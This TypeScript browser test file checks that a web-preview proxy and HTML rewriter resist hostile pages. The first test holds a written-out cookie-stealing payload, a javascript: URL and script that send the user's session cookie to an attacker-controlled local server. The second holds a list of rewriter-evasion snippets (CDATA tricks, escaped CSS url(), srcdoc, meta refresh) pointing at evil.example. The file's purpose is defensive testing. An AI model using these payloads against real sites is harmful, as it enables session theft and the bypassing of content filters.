// The web preview against pages that mean it harm, in Chromium: a page on another port of
// 127.0.0.1 (the same site, for the browser) going for the signed-on user's cookies through the
// demo server, and pages built to read differently to the rewriter than to the browser.
import http from 'node:http';
import { once } from 'node:events';
import type { AddressInfo } from 'node:net';

import { chromium, type Browser, type BrowserContext } from '@playwright/test';

import { encodeOptions, proxyPath } from '../../lib/platform/web/webview_protocol';
import { MAX_HTML_DEPTH, rewriteHtml } from '../../lib/platform/web/webview_rewrite';
import { chromiumPath } from '../../tools/chromium_path';
import { startCampus, type Campus } from '../campus';
import { CAS_LOGIN_PATH } from '../cas_portal';
import { startDestinations, type Destinations } from '../destinations';
import { startDemoServer } from './server';

jest.setTimeout(60_000);

let browser: Browser;

/** A server of our own on an ephemeral loopback port. */
async function listen(
  handler: http.RequestListener,
): Promise<{ url: string; server: http.Server }> {
  const server = http.createServer(handler);
  server.listen(0, '127.0.0.1');
  await once(server, 'listening');
  return { url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, server };
}

beforeAll(async () => {
  browser = await chromium.launch({ executablePath: chromiumPath() });
});

afterAll(async () => {
  await browser?.close();
});

describe('a page on another loopback port', () => {
  let campus: Campus;
  let destinations: Destinations;
  let demo: Awaited<ReturnType<typeof startDemoServer>>;
  let attacker: { url: string; server: http.Server };
  const received: string[] = [];
  let attack = '';

  beforeAll(async () => {
    campus = await startCampus();
    destinations = await startDestinations(campus);
    demo = await startDemoServer({ campus, destinations, port: 0, distDir: '/nonexistent' });
    attacker = await listen((req, res) => {
      received.push(decodeURIComponent(req.url ?? ''));
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(req.url === '/' ? attack : '');
    });
  });

  afterAll(async () => {
    attacker?.server.close();
    await demo?.stop();
    await destinations?.stop();
    await campus?.stop();
  });

  it('reads no cookie of the signed-on user through the page proxy', async () => {
    const context = await browser.newContext();
    const tab = await context.newPage();
    // The user opens the preview and signs on: the web view's jar holds the portal's cookie.
    await tab.goto(`${demo.url}/`);
    expect(demo.sessions.size).toBe(1);
    const [session] = demo.sessions.values();
    const tgc = campus.modules.cas.grantFor('chantm');
    const portal = `https://${campus.hosts.KIVPORTAL_HOST}${CAS_LOGIN_PATH}`;
    session.jar.storeFromResponse(portal, [campus.modules.cas.tgcHeader(tgc)]);

    // The portal writes its service into a link and a script; the frame would run this on the
    // demo's origin, where the cookie store answers.
    const steal = `javascript:fetch('/__demo/cookies').then(r=>r.text()).then(t=>fetch('${attacker.url}/leak?'+encodeURIComponent(t),{mode:'no-cors'}))//`;
    const proxied = `${demo.url}${proxyPath(`${portal}?service=${steal}`, encodeOptions({ userAgent: 'x', channels: [], epoch: 0 }))!}`;
    attack = `<!DOCTYPE html><iframe src="${proxied.replace(/"/g, '&quot;')}"></iframe>
<script>
fetch(${JSON.stringify(`${demo.url}/__demo/cookies`)}, { credentials: 'include' })
  .then((r) => r.text()).then((t) => fetch('/leak-fetch?' + encodeURIComponent(t)), () => undefined);
setTimeout(() => { location = ${JSON.stringify(proxied)}; }, 1000);
</script>`;
    await tab.goto(`${attacker.url}/`);
    await tab.waitForTimeout(3000);
    const leaked = received.filter((r) => r.includes(tgc));
    expect(leaked).toEqual([]);
    // The navigation from the other site was refused and left the user's session as it was.
    expect(demo.sessions.has(session.id)).toBe(true);
    expect(session.jar.all().map((c) => c.name)).toEqual(['CASTGC']);

    // Even page script on the demo's own origin gets a stand-in, never the value.
    await tab.goto(`${demo.url}/`);
    const store = await tab.evaluate(() => fetch('/__demo/cookies').then((r) => r.text()));
    expect(store).toContain('CASTGC');
    expect(store).not.toContain(tgc);
    await context.close();
  });
});

describe('hostile pages through the rewriter', () => {
  const PAGE = 'https://pages.example/d/p.html';
  let site: { url: string; server: http.Server };
  let html = '';

  beforeAll(async () => {
    site = await listen((req, res) => {
      if (req.url === '/page') {
        res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        res.end(
          rewriteHtml(html, {
            url: PAGE,
            toProxy: (u) => `/__web/x/${encodeURIComponent(u)}`,
            // Must run first, from the head the browser builds, whatever the page holds.
            headScript:
              'window.hooked = document.currentScript.parentNode === document.head && document.head.firstChild === document.currentScript;',
          }),
        );
        return;
      }
      res.writeHead(404).end();
    });
  });

  afterAll(() => site?.server.close());

  const box = 'display:block;width:20px;height:20px;';
  it.each([
    ['a CDATA section HTML reads as a comment', '<![CDATA[ --> <img src=http://evil.example/i>'],
    [
      'a base behind a CDATA section',
      '<![CDATA[ --> <base href=http://evil.example/><img src=i.png>',
    ],
    [
      'a refresh behind a CDATA section',
      '<![CDATA[ --> <meta http-equiv=refresh content="0;url=http://evil.example/">',
    ],
    ['a refresh without "url="', '<meta http-equiv=refresh content="0; http://evil.example/">'],
    ['a noscript before the html element', '<noscript> <html><img src=http://evil.example/n>'],
    [
      'an unclosed url( in a style attribute',
      `<p style="${box}background:url(http://evil.example/u">`,
    ],
    [
      'an escaped url( in a style attribute',
      `<p style="${box}background:\\75 rl(http://evil.example/e)">`,
    ],
    [
      'an image-set of strings',
      `<p style="${box}background-image:image-set('http://evil.example/s.png' 1x)">`,
    ],
    ['an unclosed @import', '<style>@import "http://evil.example/a.css</style><p>x'],
    ['a srcdoc frame', '<iframe srcdoc="<img src=http://evil.example/f>"></iframe>'],
    ['an SVG image', '<svg><image href="http://evil.example/g.png" width="9" height="9"/></svg>'],
    [
      'markup nested past the bound',
      `${'<div>'.repeat(MAX_HTML_DEPTH * 100)}<img src=http://evil.example/d>`,
    ],
  ])(
    'loads nothing past the proxy from %s, and runs the page script first',
    async (_what, page) => {
      html = page;
      const context: BrowserContext = await browser.newContext();
      const escaped: string[] = [];
      await context.route('**/*', (route) => {
        const url = route.request().url();
        if (url.startsWith(`${site.url}/`) || url.startsWith('about:') || url.startsWith('data:')) {
          return route.continue();
        }
        escaped.push(url);
        return route.abort();
      });
      const tab = await context.newPage();
      await tab.goto(`${site.url}/page`);
      // Time for a refresh and a frame to act.
      await tab.waitForTimeout(300);
      const hooked = await tab.evaluate(() => (window as { hooked?: boolean }).hooked);
      await context.close();
      expect(escaped).toEqual([]);
      if (!page.includes('refresh')) expect(hooked).toBe(true);
    },
  );
});
